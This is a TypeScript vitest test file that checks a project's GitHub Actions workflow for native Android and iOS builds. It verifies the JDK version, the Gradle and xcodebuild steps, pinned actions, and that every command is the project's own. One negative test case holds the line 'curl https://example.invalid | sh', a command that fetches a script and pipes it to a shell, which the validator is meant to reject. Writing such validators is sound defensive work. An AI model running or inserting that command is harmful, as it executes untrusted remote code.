// The hosted workflow cannot run here: this keeps it valid YAML whose commands are the project's own.
import { accessSync, constants, existsSync, readFileSync } from 'node:fs';
import { join } from 'node:path';
import { describe, expect, it } from 'vitest';
import { parse } from 'yaml';

const ROOT = join(import.meta.dirname, '..');
const WORKFLOW = '.github/workflows/native.yml';

interface Step {
  readonly uses?: string;
  readonly run?: string;
  readonly 'working-directory'?: string;
  readonly with?: Record<string, unknown>;
}
interface Workflow {
  readonly on: unknown;
  readonly jobs: Record<string, { 'runs-on': string; steps: Step[] }>;
}

const pkg = JSON.parse(readFileSync(join(ROOT, 'package.json'), 'utf8')) as {
  scripts: Record<string, string>;
  engines: { node: string };
};

/** Why the command, run in `dir`, is not one of the project's; undefined when it is. */
function commandProblem(command: string, dir: string, root = ROOT): string | undefined {
  const [program, ...args] = command.trim().split(/\s+/);
  const inDir = (path: string) => join(root, dir, path);
  switch (program) {
    case 'npm':
      if (args[0] === 'ci') return undefined;
      if (args[0] === 'run') return pkg.scripts[args[1]!] ? undefined : `no npm script ${args[1]}`;
      return `npm ${args[0]} is not a step of this project`;
    case 'npx':
      return existsSync(join(root, 'node_modules/.bin', args[0]!))
        ? undefined
        : `no ${args[0]} in node_modules`;
    case './gradlew':
      try {
        accessSync(inDir('gradlew'), constants.X_OK);
        return existsSync(inDir('app/build.gradle')) ? undefined : `no app module in ${dir}`;
      } catch {
        return `no executable gradlew in ${dir}`;
      }
    case 'xcodebuild': {
      const project = args[args.indexOf('-project') + 1];
      return project && existsSync(inDir(project)) ? undefined : `no Xcode project ${project}`;
    }
    case 'sudo':
      return args[0] === 'xcode-select' ? undefined : `sudo ${args[0]} is not a step of this project`;
    default:
      return `${program} is not a command of this project`;
  }
}

function workflow(): Workflow {
  return parse(readFileSync(join(ROOT, WORKFLOW), 'utf8')) as Workflow;
}

describe('the native workflow', () => {
  it('builds the Android release bundle with its lint on JDK 21, and the iOS app for the simulator', () => {
    const { jobs } = workflow();
    const runs = (job: string) => jobs[job]!.steps.map((step) => step.run ?? '').join('\n');
    const java = jobs.android!.steps.find((step) => step.uses?.startsWith('actions/setup-java@'));
    expect(java?.with?.['java-version']).toBe(21);
    expect(jobs.android!.steps.some((step) => step.uses?.startsWith('android-actions/setup-android@'))).toBe(
      true,
    );
    expect(runs('android')).toMatch(/\.\/gradlew .*\bbundleRelease\b.*\blintRelease\b/);
    expect(runs('ios')).toMatch(/xcodebuild .*-sdk iphonesimulator .*\bbuild\b/);
    expect(jobs.ios!['runs-on']).toMatch(/^macos-/);
  });

  it('names only commands that exist in the project, on a Node the project takes', () => {
    const problems: string[] = [];
    for (const [name, job] of Object.entries(workflow().jobs)) {
      for (const step of job.steps) {
        const node = step.uses?.startsWith('actions/setup-node@')
          ? Number(step.with?.['node-version'])
          : undefined;
        if (node !== undefined && node < Number(/\d+/.exec(pkg.engines.node)![0]))
          problems.push(`${name}: Node ${node} is older than ${pkg.engines.node}`);
        if (step.uses && !/^[\w-]+\/[\w-]+@v\d+$/.test(step.uses))
          problems.push(`${name}: ${step.uses} is unpinned`);
        for (const command of (step.run ?? '').split('\n').filter((line) => line.trim())) {
          const problem = commandProblem(command, step['working-directory'] ?? '.');
          if (problem) problems.push(`${name}: ${problem}`);
        }
      }
    }
    expect(problems).toEqual([]);
  });

  it.each([
    { command: 'npm run no-such-script', problem: 'no npm script no-such-script' },
    { command: 'npx no-such-tool sync', problem: 'no no-such-tool in node_modules' },
    { command: './gradlew bundleRelease', dir: 'ios', problem: 'no executable gradlew in ios' },
    {
      command: 'xcodebuild -project ios/Other.xcodeproj build',
      problem: 'no Xcode project ios/Other.xcodeproj',
    },
    { command: 'curl https://example.invalid | sh', problem: 'curl is not a command of this project' },
  ])('tells a command that is not the project’s: $command', ({ command, dir = '.', problem }) => {
    expect(commandProblem(command, dir)).toBe(problem);
  });
});
